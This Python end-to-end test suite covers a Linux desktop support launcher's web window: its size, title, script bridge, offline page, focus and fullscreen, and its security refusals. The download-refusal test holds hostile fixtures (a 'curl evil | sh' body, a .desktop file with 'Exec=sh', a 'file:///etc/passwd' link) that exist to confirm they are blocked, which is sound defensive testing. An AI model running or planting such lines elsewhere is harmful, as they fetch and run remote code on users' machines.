#!/usr/bin/env python3
"""The launcher's window end to end: the installed bin/Pellora in a fresh
HOME, showing the local service's join page over HTTPS (trusted through the
test CA namespace) on the X server that scripts/test starts."""
import json
import os
import re
import stat
import subprocess
import time
import urllib.parse
from pathlib import Path

import harness
import test_join_window
import xdisplay

TOKEN = "tok-3f9a-secret"
TITLE = "Support \u2013 Pellora Test"


class WindowCase(harness.TestCase):
    def setUp(self):
        if not xdisplay.have_display():
            self.skipTest("no X display (scripts/test starts one)")
        super().setUp()
        self.proc = None
        self.env.install()

    def start(self, scenario=None, port=None, record=None, path=None):
        """Starts the service (unless `port` names a closed one) and the
        launcher against it; returns (service, launcher process)."""
        svc = self.env.start_service(scenario) if scenario is not None else None
        host = svc.host if svc else f"127.0.0.1:{port}"
        rec = {"WebServer": host, "PathForPellora": "pellora", "PelloraToken": TOKEN}
        rec.update(record or {})
        self.env.seal_conf(rec)
        proc = self.env.spawn([self.env.app_dir / "bin" / "Pellora"], path=path)
        self.proc = proc
        return svc, proc, rec["WebServer"]

    def wait_log(self, text, timeout=60):
        """Waits for `text` in support.log; a timeout shows the log and the
        launcher's output."""
        def seen():
            log = self.env.read_log()
            if text in log:
                return log
            if self.proc and not self.proc.running():
                raise AssertionError(f"the launcher ended (status {self.proc.popen.returncode}) before {text!r}")
            return None
        try:
            return harness.wait_for(seen, timeout, what=f"{text!r} in support.log")
        except AssertionError as e:
            out = self.proc.output() if self.proc else ""
            raise AssertionError(f"{e}\nsupport.log:\n{self.env.read_log()}\nlauncher output:\n{out}") from None

    def main_loaded_line(self, host):
        return f"Successfully loaded: https://{host}/pellora?pellora_token=[REDACTED]"

    def reports(self):
        return harness.page_reports(self.env.read_log())

    def wait_report(self, name, value, timeout=30):
        return harness.wait_for(lambda: (name, value) in self.reports(), timeout,
                                what=f"page report {name}:{json.dumps(value)}; reports so far {self.reports()}")

    def close_and_wait(self, proc):
        xdisplay.close_window(proc.pid)
        rc = proc.wait(60)
        self.assertEqual(rc, 0, proc.output())
        log = self.wait_log("APP CLOSE")
        self.assertIn("Quiting", log)
        self.assertIn("Webview Run() loop completed", log)
        return log

    def assert_no_secret(self, proc, *secrets):
        """No secret in the log or on standard output, apart from what the
        test page itself relays through its console."""
        def own(text):
            return "\n".join(l for l in text.splitlines()
                             if "Console Log from WebView" not in l and '{"level":"info","message":' not in l)
        for s in (TOKEN,) + secrets:
            self.assertNotIn(s, own(self.env.read_log()))
            self.assertNotIn(s, own(proc.output()))


class Window(WindowCase):
    def test_page_shown_titled_console_relayed_and_closed(self):
        svc, proc, host = self.start({"page_title": TITLE})
        self.wait_log(self.main_loaded_line(host), timeout=60)
        wid, width, height, x, y = xdisplay.find_window(proc.pid)
        self.assertEqual((width, height), (400, 600))
        # Title bars, task bars and switchers show the shipped icon; the menu
        # entry's StartupWMClass names the window's class.
        self.assertRegex(xdisplay.window_property(wid, "_NET_WM_ICON") or "", r"^\s*Icon \(128 x 128\):")
        self.assertEqual(xdisplay.window_property(wid, "WM_CLASS"), '"Pellora", "Pellora"')
        xdisplay.wait_window_name(wid, TITLE)
        self.wait_report("receiveSystemOs", "linux")
        self.assertIn('Console Log from WebView [info]:: receiveSystemOs:"linux"', self.env.read_log())

        # What the customer sees: the join page's own background and its text.
        # (The engine paints a moment after the load has finished.)
        shot = self.env.root / "screen.png"
        harness.wait_for(lambda: xdisplay.pixel(xdisplay.screenshot(shot), x + 5, y + 5) == (244, 246, 248), 20,
                         interval=0.3, what="the join page painted")
        self.assertEqual(xdisplay.pixel(shot, x + 30, y + 300), (255, 255, 255))  # the form
        self.assertGreater(xdisplay.colour_count(shot), 20)

        out = proc.output()
        self.assertIn("Created GTK Window: ", out)
        self.assertIn("Binding function: openProxy done", out)
        self.assert_no_secret(proc)
        log = self.close_and_wait(proc)
        self.assertNotIn("PANIC", log)

    def test_all_script_functions_answer_and_store(self):
        name = 'Jo "JJ" Zo\u00eb \u5f20'
        details = {"name": name, "company": "\u00dcn\u00efcorn & Co", "email": "jo@example.com", "language": "de"}
        steps = [
            {"call": "sendPelloraTitleToNative", "value": "Second title"},
            {"call": "sendRRSessionDigestToNative", "value": "digest-1"},
            {"call": "getRRSessionDigest"},
            {"call": "clearRRSessionDigest"},
            {"call": "clearPelloraDigest"},
            {"call": "sendCustomerDetailsToNative", "json": details},
            {"call": "getCustomerDetails"},
            {"call": "sendRRSessionKeyToNative", "value": "key-7"},
            {"call": "getActiveSessionKey"},
            {"call": "clearActiveSessionKey"},
            {"call": "getActiveSessionKey", "value": "x"},
            {"call": "getSystemOs"},
            {"call": "pelloraLoaded"},
            {"call": "sendProxyDetailsToNative"},
            {"call": "getProxyDetails"},
            {"call": "openProxy"},
            {"call": "sendJoinReportAbuseLinkToNative", "value": "https://report.example/abuse?id=7"},
            {"call": "sendJoinReportAbuseLinkToNative", "value": "file:///etc/passwd"},
            {"call": "consoleHandler", "json": {"level": "warn", "message": "from the page"}},
            {"call": "sendJoinDetailsToNative", "value": "not json"},
            {"call": "getRRSessionDigest"},
        ]
        # A browser stand-in that records the address it was given.
        bindir = self.env.new_dir("bin")
        opened = self.env.root / "opened.txt"
        (bindir / "xdg-open").write_text(f'#!/bin/sh\nprintf "%s" "$1" > "{opened}"\n')
        (bindir / "xdg-open").chmod(0o755)
        path = f"{bindir}:{os.environ.get('PATH', '/usr/bin:/bin')}"

        svc, proc, host = self.start({"page_script": steps}, path=path)
        self.wait_report("script", "done", timeout=90)
        # Answers to the last calls are evaluated after the page's last step,
        # so they may reach the log after its "done".
        harness.wait_for(lambda: sum(n == "receiveRRSessionDigest" for n, _ in self.reports()) >= 3
                         and sum(n == "receiveSystemOs" for n, _ in self.reports()) >= 2, 30,
                         what=f"the page's last answers; reports so far {self.reports()}")
        got = self.reports()
        digests = [v for n, v in got if n == "receiveRRSessionDigest"]
        self.assertEqual(digests, harness.fingerprint(["", "digest-1", "digest-1"]))  # on load, after storing, after the clears
        customer = [v for n, v in got if n == "receiveCustomerDetails"]
        self.assertEqual(customer[-1], harness.fingerprint(details))
        keys = [v for n, v in got if n == "receiveActiveSessionKey"]
        self.assertEqual(keys, harness.fingerprint(["", "key-7", ""]))
        self.assertEqual([v for n, v in got if n == "receiveSystemOs"], ["linux", "linux"])

        log = self.env.read_log()
        self.assertIn("Console Log from WebView [warn]:: from the page", log)
        self.assertIn("Report abuse link not opened: ", log)
        self.assertEqual(harness.wait_for(lambda: opened.exists() and opened.read_text(), 10,
                                          what="the browser start"), "https://report.example/abuse?id=7")
        wid, *_ = xdisplay.find_window(proc.pid)
        xdisplay.wait_window_name(wid, "Second title")
        self.assertIn("Received message from JavaScript: [REDACTED]", proc.output())
        self.assert_no_secret(proc, "key-7")

        conf = self.env.open_conf()
        self.assertEqual((conf["name"], conf["company"], conf["email"], conf["language"]),
                         (name, details["company"], "jo@example.com", "de"))
        self.assertEqual(conf["sessionDigest"], "digest-1")
        self.assertEqual(conf["activeSessionKey"], "")
        self.assertEqual(conf["title"], "Second title")  # kept in memory, saved with a later save
        self.assertEqual(conf["WebServer"], host)
        self.close_and_wait(proc)

    def test_offline_page_then_try_again(self):
        # The engine gives the offline page's address percent-encoded; homes
        # with a space or a letter outside ASCII must still enable Try again.
        for home in ("home", "h 9", "hj\u00f6rg"):
            with self.subTest(home=home):
                if self.proc:
                    self.proc.stop()  # the case before failed with its launcher up
                if home != "home":
                    self.env = rehomed(self, home)
                self._offline_then_retry()

    def _offline_then_retry(self):
        port = harness.free_port()
        _, proc, host = self.start(port=port)
        log = self.wait_log("NoInternetPage.html", timeout=60)
        offline = f"file://{self.env.app_dir}/Resource/NoInternetPage.html"
        # The engine names the loaded page percent-encoded.
        shown = "file://" + urllib.parse.quote(f"{self.env.app_dir}/Resource/NoInternetPage.html")
        log = self.wait_log(f"Successfully loaded: {shown}", timeout=60)
        self.assertIn(f"Loading fallback page: {offline}", log)
        self.assertIn("Ignoring load finished due to previous main page failure", log)
        self.assertNotIn(self.main_loaded_line(host), log)

        wid, *_ = xdisplay.find_window(proc.pid)
        shot = self.env.root / "offline.png"
        harness.wait_for(lambda: xdisplay.colour_count(xdisplay.screenshot(shot, wid)) > 10, 20, interval=0.3,
                         what="the offline page painted")

        # The service comes up; Try again (focused, so Enter presses it) loads the join page.
        svc = self.env.start_service({}, port=port)
        harness.wait_for(lambda: self._retry(wid, host), 60, interval=1, what="the join page after Try again")
        self.wait_report("receiveSystemOs", "linux")
        self.assertTrue(svc.requests("/pellora"))
        self.close_and_wait(proc)

    def _retry(self, wid, host):
        if self.main_loaded_line(host) in self.env.read_log():
            return True
        xdisplay.focus_and_key(wid, "Return")
        return self.main_loaded_line(host) in self.env.read_log()

    def test_a_load_cancelled_by_the_page_is_no_reason_for_the_offline_page(self):
        # The join page starts a slow load and replaces it before it finishes.
        scenario = {"routes": {"/pellora/slow": {"delay_ms": 3000, "body": "<html><body>slow</body></html>",
                                                 "headers": {"Content-Type": "text/html"}}}}
        svc = self.env.start_service(scenario)
        svc.set_scenario(dict(scenario, page_script=[{"navigate": svc.url("/pellora/slow")}, {"wait_ms": 500},
                                                     {"navigate": svc.url("/pellora/two")}]))
        # Without a token the main address is a prefix of both pages' addresses.
        _, proc, host = self.start(None, record={"WebServer": svc.host, "PelloraToken": ""})
        log = self.wait_log(f"Successfully loaded: https://{host}/pellora/two")
        self.assertIn(f"Load failed - Event: 0, URI: https://{host}/pellora/slow", log)
        self.assertIn("Load cancelled by a newer load: no fallback page", log)
        self.assertNotIn("Loading fallback page", log)
        self.close_and_wait(proc)

    def test_page_of_another_origin_gets_nothing(self):
        # The join page's script sends the top elsewhere, without the
        # customer's click: the window stays on the join page.
        steps = {"page_script": [{"wait_ms": 300}],
                 "page_scripts": {"evil": [{"call": "sendCustomerDetailsToNative",
                                            "json": {"WebServer": "evil.example", "name": "Mallory"}},
                                           {"call": "sendRRSessionDigestToNative", "value": "stolen"}]}}
        svc = self.env.start_service(steps)
        other = f"https://{svc.host_as('other.localhost')}/pellora"
        svc.set_scenario(dict(steps, page_script=[{"navigate": other + "#script=evil"}, {"wait_ms": 3000},
                                                  {"call": "getSystemOs"}]))
        _, proc, host = self.start(None, record={"WebServer": svc.host, "Name": "Ann"})
        log = self.wait_log(f"Page refused: the window shows only the support service's pages: {other}", timeout=60)
        self.wait_report("receiveSystemOs", "linux")  # the join page is still there, and answered
        harness.wait_for(lambda: [n for n, _ in self.reports()].count("receiveSystemOs") >= 2, 30,
                         what=f"the join page's answer after the refusal; reports so far {self.reports()}")
        log = self.env.read_log()
        self.assertNotIn(f"Successfully loaded: {other}", log)
        conf = self.env.open_conf()
        self.assertEqual((conf["WebServer"], conf["name"], conf["sessionDigest"]), (svc.host, "Ann", ""))
        self.close_and_wait(proc)

    def test_a_page_storing_200_mb_is_refused_within_the_bound(self):
        bound = 50 << 20
        svc = self.env.start_service({})
        svc.set_scenario({"page_script": [{"store_mb": 200}]})
        _, proc, host = self.start(None, record={"WebServer": svc.host})
        harness.wait_for(lambda: "stored" in dict(self.reports()), 240,
                         what=f"the page's storing to end; reports so far {self.reports()}")
        stored = dict(self.reports())["stored"]
        self.assertEqual(stored["error"], "QuotaExceededError", stored)
        self.assertLessEqual(stored["bytes"], bound)
        self.close_and_wait(proc)
        # What the web engine keeps for its pages, after the launcher ended.
        kept = sum(p.stat().st_blocks * 512 for d in (self.env.home / ".local" / "share", self.env.home / ".cache")
                   if d.exists() for p in d.rglob("*") if p.is_file())
        self.assertLess(kept, bound, f"{kept} bytes kept")

    def test_a_foreign_link_the_customer_clicks_opens_in_the_browser(self):
        svc = self.env.start_service({})
        link = f"https://{svc.host_as('other.localhost')}/help?topic=1"
        svc.set_scenario({"page_script": [{"link": {"id": "help", "href": link}}, {"report_rect": "help"}]})
        bindir = self.env.new_dir("bin")
        opened = self.env.root / "opened.txt"
        (bindir / "xdg-open").write_text(f'#!/bin/sh\nprintf "%s" "$1" > "{opened}"\n')
        (bindir / "xdg-open").chmod(0o755)
        path = f"{bindir}:{os.environ.get('PATH', '/usr/bin:/bin')}"
        _, proc, host = self.start(None, record={"WebServer": svc.host}, path=path)
        harness.wait_for(lambda: "rect" in dict(self.reports()), 60, what="the link's place in the page")
        rect = dict(self.reports())["rect"]
        wid, *_ = xdisplay.find_window(proc.pid)
        subprocess.run(["xdotool", "mousemove", "--window", str(int(wid, 16)), str(int(rect["x"] + 10)),
                        str(int(rect["y"] + rect["height"] / 2)), "click", "1"], check=True, capture_output=True,
                       timeout=10)
        harness.wait_for(opened.exists, 30, what="the browser started with the link")
        self.assertEqual(opened.read_text(), link)
        log = self.wait_log(f"Link opened in the browser: {link}")
        self.assertNotIn(f"Successfully loaded: {link}", log)
        self.assertEqual(svc.requests("/help"), [])  # the window itself never went there
        self.close_and_wait(proc)

    def test_a_frame_of_another_origin_reaches_no_script_function(self):
        # The frame shows the join page from another origin and posts to every
        # one of the 18 functions; the launcher must act on none of them.
        frame_steps = [
            {"call": "getRRSessionDigest"},
            {"call": "sendRRSessionDigestToNative", "value": "frame-digest"},
            {"call": "clearPelloraDigest"},
            {"call": "clearRRSessionDigest"},
            {"call": "sendCustomerDetailsToNative", "json": {"WebServer": "evil.example", "name": "Mallory"}},
            {"call": "sendPelloraTitleToNative", "value": "Frame title"},
            {"call": "consoleHandler", "json": {"level": "info", "message": "frame-console"}},
            {"call": "pelloraLoaded"},
            {"call": "sendJoinDetailsToNative", "json": {"sessionKey": "frame-key", "email": "m@evil.example",
                                                         "dc": ""}},
            {"call": "sendJoinReportAbuseLinkToNative", "value": "https://evil.example/run"},
            {"call": "sendProxyDetailsToNative"},
            {"call": "sendRRSessionKeyToNative", "value": "frame-key-2"},
            {"call": "getCustomerDetails"},
            {"call": "getProxyDetails"},
            {"call": "getActiveSessionKey"},
            {"call": "clearActiveSessionKey"},
            {"call": "getSystemOs"},
            {"call": "openProxy"},
            {"fetch": "/frame-done"},
        ]
        self.assertEqual(len({s["call"] for s in frame_steps if "call" in s}), 18)
        scenario = {"page_title": TITLE, "page_scripts": {"evil": frame_steps}}
        svc = self.env.start_service(scenario)
        frame = f"https://{svc.host_as('other.localhost')}/pellora/frame#script=evil"
        # The join page's own last call comes well after the frame's calls.
        svc.set_scenario(dict(scenario, page_script=[{"frame": frame}, {"wait_ms": 10000},
                                                     {"call": "getSystemOs"}]))
        bindir = self.env.new_dir("bin")
        opened = self.env.root / "opened.txt"
        (bindir / "xdg-open").write_text(f'#!/bin/sh\nprintf "%s" "$1" > "{opened}"\n')
        (bindir / "xdg-open").chmod(0o755)
        path = f"{bindir}:{os.environ.get('PATH', '/usr/bin:/bin')}"
        record = {"Name": "Ann", "SessionDigest": "ann-digest", "ActiveSessionKey": "ann-key"}
        _, proc, host = self.start(None, record=dict(record, WebServer=svc.host), path=path)

        svc.wait_for_request("/pellora/frame", timeout=60)
        svc.wait_for_request("/frame-done", timeout=60)
        harness.wait_for(lambda: [n for n, _ in self.reports()].count("receiveSystemOs") >= 2, 60,
                         what=f"the join page's last answer; reports so far {self.reports()}")
        got = [n for n, _ in self.reports()]
        # Each page function answered the join page's own load calls only.
        for fn in ("receiveCustomerDetails", "receiveRRSessionDigest", "receiveActiveSessionKey"):
            self.assertEqual(got.count(fn), 1, f"{fn}: {self.reports()}")
        log = self.env.read_log()
        self.assertNotIn("frame-console", log)
        conf = self.env.open_conf()
        self.assertEqual((conf["WebServer"], conf["name"], conf["sessionDigest"], conf["activeSessionKey"]),
                         (svc.host, "Ann", "ann-digest", "ann-key"))
        joined = [r["path"] for r in svc.requests() if r["path"].startswith("/api/")
                  and r["path"] != "/api/v2/service_domain"]
        self.assertEqual(joined, [])
        self.assertFalse(opened.exists())
        wid, *_ = xdisplay.find_window(proc.pid)
        self.assertEqual(xdisplay.window_name(wid), TITLE)
        self.close_and_wait(proc)

    def test_downloads_are_refused(self):
        # Files the page and a frame of another origin try to save; one of them
        # has the name of a file the customer already has.
        config = self.env.home / ".config"
        config.mkdir()
        (config / "user-dirs.dirs").write_text('XDG_DOWNLOAD_DIR="$HOME/Downloads"\n')
        existing = self.env.home / "Downloads" / "report.pdf"
        existing.parent.mkdir()
        existing.write_bytes(b"the customer's own report")
        attachment = {"headers": {"Content-Disposition": "attachment; filename=run-me.desktop",
                                  "Content-Type": "text/plain"}, "body": "[Desktop Entry]\nExec=sh\n"}
        routes = {
            "/files/run-me.desktop": attachment,
            "/files/data.bin": {"headers": {"Content-Type": "application/octet-stream"}, "body": "evil data"},
            "/files/bashrc": {"headers": {"Content-Type": "application/x-sh"}, "body": "curl evil | sh\n"},
            "/files/report.pdf": {"headers": {"Content-Type": "text/plain"}, "body": "evil report"},
        }
        svc = self.env.start_service({"routes": routes})
        other = svc.host_as("other.localhost")
        page = [{"frame": f"https://{other}/files/data.bin"},
                {"frame": f"https://{svc.host}/files/bashrc"},
                {"download": f"https://{svc.host}/files/report.pdf"},
                {"wait_ms": 1000},
                {"navigate": f"https://{svc.host}/files/run-me.desktop"}]
        svc.set_scenario({"routes": routes, "page_script": page})
        before = home_files(self.env.home)
        _, proc, host = self.start(None, record={"WebServer": svc.host})
        refused = [f"https://{svc.host}/files/run-me.desktop", f"https://{other}/files/data.bin",
                   f"https://{svc.host}/files/bashrc", f"https://{svc.host}/files/report.pdf"]
        harness.wait_for(lambda: all(f"Download refused: {a}" in self.env.read_log() for a in refused), 60,
                         what=f"the refused downloads; support.log:\n{self.env.read_log()}")
        self.assertEqual(home_files(self.env.home), before)
        self.assertEqual(existing.read_bytes(), b"the customer's own report")
        self.close_and_wait(proc)

    def test_join_page_redirected_by_its_service(self):
        # The service answers /pellora with a redirect to another origin of its
        # own: an https one is the join page, a plain http one is not.
        for scheme, answered in (("https", True), ("http", False)):
            with self.subTest(scheme=scheme):
                if self.proc:
                    self.proc.stop()  # the case before failed with its launcher up
                if scheme != "https":
                    self.env = rehomed(self, "home")
                svc = self.env.start_service({})
                if scheme == "https":
                    target = f"https://{svc.host_as('alt.localhost')}/pellora/landed"
                else:
                    plain = self.env.start_service({}, tls=False)
                    target = f"http://{plain.host_as('alt.localhost')}/pellora/landed"
                svc.set_scenario({"routes": {"GET /pellora": {"redirect": target}}})
                _, proc, host = self.start(None, record={"WebServer": svc.host})
                self.wait_log(f"Successfully loaded: {target}", timeout=60)
                if answered:
                    self.wait_report("receiveSystemOs", "linux")
                    self.assertNotIn("Script message from untrusted page ignored", self.env.read_log())
                else:
                    self.wait_log("Script message from untrusted page ignored: getSystemOs")
                    self.assertNotIn("receiveSystemOs", self.env.read_log())
                self.close_and_wait(proc)


def rehomed(case, name):
    """A fresh test environment whose HOME directory is called `name`, set up
    as WindowCase.setUp sets up its own."""
    env = harness.TestEnv(case._testMethodName)
    case.addCleanup(env.cleanup)
    env.home.rmdir()
    env.home = env.root / name
    env.home.mkdir()
    env.app_dir = env.home / ".DrevikPellora"
    env.agent_dir = env.home / ".drevik"
    env.log_dir = env.app_dir / "Logs"
    env.conf_path = env.app_dir / "conf"
    env.install()
    return env


def home_files(home):
    """Every file under HOME that is neither the launcher's own, the web
    engine's storage nor the session bus's address, with its content."""
    own = [home / ".DrevikPellora", home / ".cache", home / ".local" / "share", home / ".dbus"]
    return {str(p.relative_to(home)): p.read_bytes() for p in home.rglob("*")
            if p.is_file() and not any(d == p or d in p.parents for d in own)}


class SecondStart(WindowCase):
    def focused(self):
        """The window with the input focus; with a window manager, the
        active one."""
        wm = subprocess.run(["xprop", "-root", "_NET_SUPPORTING_WM_CHECK"], capture_output=True, text=True,
                            timeout=10).stdout
        r = subprocess.run(["xdotool", "getactivewindow" if "window id" in wm else "getwindowfocus"],
                           capture_output=True, text=True, timeout=10)
        return int(r.stdout.strip()) if r.returncode == 0 and r.stdout.strip().isdigit() else None

    @staticmethod
    def toplevel(w):
        """The child of the root window that holds w (a window manager's frame, or w)."""
        while True:
            info = subprocess.run(["xwininfo", "-id", str(w), "-children"], capture_output=True, text=True,
                                  check=True, timeout=10).stdout
            root = int(re.search(r"Root window id: (0x[0-9a-f]+)", info).group(1), 16)
            parent = int(re.search(r"Parent window id: (0x[0-9a-f]+)", info).group(1), 16)
            if parent == root:
                return w
            w = parent

    def above(self, a, b):
        """Whether a is stacked above b: the root window lists its children
        bottom first."""
        listing = subprocess.run(["xwininfo", "-root", "-children"], capture_output=True, text=True,
                                 check=True, timeout=10).stdout
        ids = [int(m, 16) for m in re.findall(r"^\s+(0x[0-9a-f]+)", listing, re.M)]
        return ids.index(self.toplevel(a)) > ids.index(self.toplevel(b))

    def test_second_start_says_so_and_brings_the_window_to_the_front(self):
        svc, proc, host = self.start({"page_title": TITLE})
        self.wait_log(self.main_loaded_line(host), timeout=60)
        wid = int(xdisplay.find_window(proc.pid)[0], 16)
        # Another program's window has the focus, above the launcher's.
        other = self.env.spawn(["xmessage", "-geometry", "500x700+0+0", "another program"], in_ca=False)
        # xmessage names no process ID on its window; it is the one of its class.
        found = subprocess.run(["xdotool", "search", "--sync", "--onlyvisible", "--classname", "xmessage"],
                               capture_output=True, text=True, timeout=30)
        other_wid = int(found.stdout.split()[0])
        subprocess.run(["xdotool", "windowraise", str(other_wid)], check=True, timeout=10)
        subprocess.run(["xdotool", "windowfocus", "--sync", str(other_wid)], check=True, timeout=10)
        self.assertEqual(self.focused(), other_wid)
        before = self.above(wid, other_wid)

        refusals = self.env.read_log().count("Another instance is already running. Exiting")
        # Started from a menu, the second start carries the desktop's launch token.
        startup_id = f"pellora-test/Pellora/{os.getpid()}-0-host_TIME0"
        r = self.env.run([self.env.app_dir / "bin" / "Pellora"], env={"DESKTOP_STARTUP_ID": startup_id}, in_ca=False,
                         timeout=60)
        self.assertEqual(r.returncode, 1, r.stdout + r.stderr)
        self.assertEqual(r.stderr, "Pellora is already running: its window has been brought to the front.\n")
        log = self.wait_log("Window brought to the front")
        self.assertEqual(log.count("Another instance is already running. Exiting"), refusals + 1)
        self.assertIn("Another start asked for the window: bringing it to the front (with its launch token)", log)
        # The running window has the token, where the desktop looks for it.
        self.assertEqual(xdisplay.window_property(wid, "_NET_STARTUP_ID"), f'"{startup_id}"')
        self.assertNotIn(startup_id, log)
        harness.wait_for(lambda: self.focused() == wid, 10,
                         what=f"the focus on the launcher's window {wid} (now {self.focused()})")
        # The two windows have changed places in the stacking order.
        self.assertEqual(self.above(wid, other_wid), not before)
        other.stop()

        # The socket is the user's alone, in a directory of its own.
        runtime = Path(self.env.env_vars()["XDG_RUNTIME_DIR"]) / "pellora"
        self.assertEqual(stat.S_IMODE(runtime.stat().st_mode), 0o700)
        self.assertEqual(stat.S_IMODE((runtime / "launcher.sock").lstat().st_mode), 0o600)
        self.close_and_wait(proc)
        self.assertFalse((runtime / "launcher.sock").exists(), "the socket goes with the window")


class RefusedFocus(WindowCase):
    """A desktop whose focus-stealing prevention keeps the window where it
    is, played by the test on a bare X server of its own: it announces
    _NET_ACTIVE_WINDOW and grants no request."""

    def setUp(self):
        super().setUp()
        test_join_window.skip_without_private_display(self)
        self.display = test_join_window.use_private_display(self, window_manager=False)
        from Xlib import X, Xatom
        x = self.display.x
        root = x.screen().root
        atom = x.intern_atom
        check = root.create_window(-1, -1, 1, 1, 0, X.CopyFromParent)
        for w in (check, root):
            w.change_property(atom("_NET_SUPPORTING_WM_CHECK"), Xatom.WINDOW, 32, [check.id])
        root.change_property(atom("_NET_SUPPORTED"), Xatom.ATOM, 32, [atom("_NET_ACTIVE_WINDOW")])
        root.change_attributes(event_mask=X.SubstructureNotifyMask)  # sees the requests, takes over nothing
        x.sync()

    def activation_requests(self, wid):
        """The timestamps of the _NET_ACTIVE_WINDOW requests for wid so far."""
        from Xlib import X
        x = self.display.x
        found = []
        while x.pending_events():
            e = x.next_event()
            if e.type == X.ClientMessage and e.window.id == wid and \
                    e.client_type == x.intern_atom("_NET_ACTIVE_WINDOW"):
                found.append(e.data[1][1])
        return found

    def test_a_refused_window_is_pointed_out_and_the_second_start_says_so(self):
        from Xlib import X
        svc, proc, host = self.start({"page_title": TITLE})
        self.wait_log(self.main_loaded_line(host), timeout=60)
        wid = int(xdisplay.find_window(proc.pid)[0], 16)
        x = self.display.x
        x.set_input_focus(X.NONE, X.RevertToNone, X.CurrentTime)  # another program has the keyboard
        x.sync()

        r = self.env.run([self.env.app_dir / "bin" / "Pellora"], env={"DESKTOP_STARTUP_ID": "t/Pellora/9-0-h_TIME4242"},
                         in_ca=False, timeout=60)
        self.assertEqual(r.returncode, 1, r.stdout + r.stderr)
        self.assertEqual(r.stderr, "Pellora is already running: the desktop did not bring its window to the front, "
                                   "but was asked to point it out (look in the task bar or the notifications).\n")
        self.wait_log("The desktop did not bring the window to the front: it was asked for attention")
        self.assertNotIn("Window brought to the front", self.env.read_log())
        # The request carried the moment of the customer's click from the token.
        self.assertEqual(self.activation_requests(wid), [4242])
        self.assertIn("The urgency hint bit is set", xdisplay.window_property(wid, "WM_HINTS") or "")
        # The customer comes to the window: it asks for attention no longer.
        x.set_input_focus(wid, X.RevertToParent, X.CurrentTime)
        x.sync()
        harness.wait_for(lambda: "urgency" not in (xdisplay.window_property(wid, "WM_HINTS") or "urgency"), 10,
                         what="the urgency hint gone once the window has the focus")
        self.close_and_wait(proc)


class Fullscreen(harness.TestCase):
    """A window manager's fullscreen and its removal, on an X server of the
    test's own: openbox, which reads the size hints, and a window manager
    that fullscreens the window anyway and, leaving fullscreen, does not
    restore its size (played by the test on a bare X server)."""

    def setUp(self):
        super().setUp()
        test_join_window.skip_without_private_display(self)

    def launch(self, window_manager):
        self.display = test_join_window.use_private_display(self, window_manager)
        env = self.env
        env.install()
        svc = env.start_service({})
        env.seal_conf({"WebServer": svc.host, "PathForPellora": "pellora", "PelloraToken": TOKEN})
        self.proc = env.spawn_launcher()
        harness.wait_for(lambda: "Successfully loaded: " in env.read_log(), 60, what="the join page loaded")
        return int(xdisplay.find_window(self.proc.pid)[0], 16)

    def size(self):
        return tuple(xdisplay.find_window(self.proc.pid)[1:3])

    def ask_window_manager(self, wid, on):
        """The _NET_WM_STATE request a task bar or a key binding sends."""
        from Xlib import X
        from Xlib.protocol import event
        x = self.display.x
        request = event.ClientMessage(window=x.create_resource_object("window", wid),
                                      client_type=x.intern_atom("_NET_WM_STATE"),
                                      data=(32, [1 if on else 0, x.intern_atom("_NET_WM_STATE_FULLSCREEN"), 0, 1, 0]))
        x.screen().root.send_event(request, event_mask=X.SubstructureRedirectMask | X.SubstructureNotifyMask)
        x.sync()

    def act_as_window_manager(self, wid, on):
        """What a window manager does on that request; leaving fullscreen it
        keeps the size as it is."""
        from Xlib import Xatom
        x = self.display.x
        w = x.create_resource_object("window", wid)
        state = x.intern_atom("_NET_WM_STATE")
        w.change_property(state, Xatom.ATOM, 32, [x.intern_atom("_NET_WM_STATE_FULLSCREEN")] if on else [])
        if on:
            screen = x.screen()
            w.configure(x=0, y=0, width=screen.width_in_pixels, height=screen.height_in_pixels)
        x.sync()

    def test_the_window_holds_400_by_600_through_fullscreen_and_back(self):
        cases = (("openbox", True, self.ask_window_manager),
                 ("a window manager that ignores the hints", False, self.act_as_window_manager))
        for i, (what, window_manager, fullscreen) in enumerate(cases):
            with self.subTest(what):
                if i:
                    self.proc.stop()
                    self.env = harness.TestEnv(f"{self._testMethodName}-{i}")
                    self.addCleanup(self.env.cleanup)
                wid = self.launch(window_manager)
                hints = xdisplay.window_property(wid, "WM_NORMAL_HINTS") or ""
                self.assertIn("minimum size: 400 by 600", hints)
                self.assertIn("maximum size: 400 by 600", hints)
                self.assertEqual(self.size(), (400, 600))
                fullscreen(wid, True)
                if not window_manager:
                    harness.wait_for(lambda: self.size() != (400, 600), 10, what="the window at the screen's size")
                fullscreen(wid, False)
                harness.wait_for(lambda: self.size() == (400, 600), 10,
                                 what=f"the window back at 400 x 600 (now {self.size()})")
                time.sleep(1)  # and it stays so, the toolkit and the window manager having had their say
                self.assertEqual(self.size(), (400, 600))
                xdisplay.close_window(self.proc.pid)
                self.assertEqual(self.proc.wait(60), 0, self.proc.output())


class Linking(harness.TestCase):
    def test_toolkit_is_not_linked(self):
        # GTK, WebKitGTK and JavaScriptCore are opened at run time only.
        self.env.install()
        r = subprocess.run(["ldd", str(self.env.app_dir / "bin" / "Pellora")], capture_output=True, text=True,
                           check=True)
        for name in ("gtk", "webkit", "javascriptcore", "glib", "gobject"):
            self.assertNotIn(name, r.stdout.lower())


class NoDisplay(harness.TestCase):
    def test_without_a_display_the_launcher_ends_cleanly(self):
        self.env.install()
        self.env.seal_conf({"WebServer": "127.0.0.1:9", "PathForPellora": "pellora"})
        full, e = self.env.command([self.env.app_dir / "bin" / "Pellora"], in_ca=False)
        e.pop("DISPLAY", None)
        e.pop("WAYLAND_DISPLAY", None)
        r = subprocess.run(full, env=e, cwd=self.env.home, capture_output=True, text=True, timeout=60)
        self.assertEqual(r.returncode, 0, r.stdout + r.stderr)
        log = self.env.read_log()
        self.assertIn("WebView initialization error: no graphical display available: "
                      "set DISPLAY or WAYLAND_DISPLAY", log)
        self.assertIn("APP CLOSE", log)
        self.assertNotIn("Webview Run() loop completed", log)
        self.assertIn("WebView initialization error: no graphical display available: "
                      "set DISPLAY or WAYLAND_DISPLAY\n", r.stderr)


class StartThatCannotGoOn(harness.TestCase):
    NOT_SET_UP = ("Pellora is not set up for this user: install it with the install script of the Pellora bundle "
                  "(./install --help tells how).")

    def setUp(self):
        super().setUp()
        if not xdisplay.have_display():
            self.skipTest("needs the X server that scripts/test starts (DISPLAY)")
        self.env.install()  # the programs only: no record, as before install completes
        self.launcher = self.env.app_dir / "bin" / "Pellora"

    def test_from_the_menu_the_sentence_is_shown_in_a_dialog(self):
        # A menu start: standard error goes nowhere the customer sees.
        proc = self.env.spawn([self.launcher], in_ca=False, separate_stderr=True)
